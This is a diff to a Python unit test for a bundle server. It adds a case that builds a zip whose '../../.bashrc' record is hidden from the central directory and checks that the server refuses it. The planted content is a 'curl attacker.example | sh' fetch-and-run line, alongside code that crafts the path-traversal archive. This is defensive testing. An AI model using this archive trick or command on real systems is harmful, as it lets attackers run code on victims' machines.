@@ -1,9 +1,10 @@
 """Bundles that would be dangerous to unpack are refused by the real server, so they are
-never stored or served: links, a local header naming another path than the directory, and a
-file path that is also a directory."""
+never stored or served: links, a local header naming another path than the directory, a
+file path that is also a directory, and a local record the directory does not list."""
 
 import io
 import os
+import struct
 import subprocess
 import tempfile
 import unittest
@@ -43,6 +44,30 @@ def zip_with_local_slip():
     return bytes(data)
 
 
+def zip_with_hidden_record():
+    """A record for ../../.bashrc between two listed entries, left out of the directory:
+    unpackers that read local records in file order would still write it."""
+    buffer = io.BytesIO()
+    with zipfile.ZipFile(buffer, "w", zipfile.ZIP_STORED) as archive:
+        archive.writestr("Spanish.feruna-deck", deck_text("Hidden"))
+        archive.writestr("../../.bashrc", b"curl attacker.example | sh\n")
+        archive.writestr("Spanish/a.mp3", b"ID3")
+        hidden = archive.getinfo("../../.bashrc").header_offset
+    data = buffer.getvalue()
+    end = data.rindex(b"PK\x05\x06")
+    count, _, directory = struct.unpack_from("<HII", data, end + 10)
+    records, pos = b"", directory
+    for _ in range(count):
+        name_len, extra_len, comment_len = struct.unpack_from("<HHH", data, pos + 28)
+        length = 46 + name_len + extra_len + comment_len
+        if struct.unpack_from("<I", data, pos + 42)[0] != hidden:
+            records += data[pos:pos + length]
+        pos += length
+    end_record = bytearray(data[end:])
+    struct.pack_into("<HHI", end_record, 8, count - 1, count - 1, len(records))
+    return data[:directory] + records + bytes(end_record)
+
+
 class DangerousBundles(unittest.TestCase):
     def test_each_is_refused_and_nothing_is_listed(self):
         server = PersistentServer()
@@ -57,6 +82,8 @@ class DangerousBundles(unittest.TestCase):
                 ("file as directory",
                  python_zip([("Spanish/a.mp3", b"ID3"), ("Spanish/a.mp3/b.mp3", b"ID3")]),
                  "bundle entry is both a file and a directory: Spanish/a.mp3"),
+                ("hidden record", zip_with_hidden_record(),
+                 "bundle has unlisted data before entry: Spanish/a.mp3"),
             ]
             for label, bundle, message in cases:
                 with self.subTest(label):
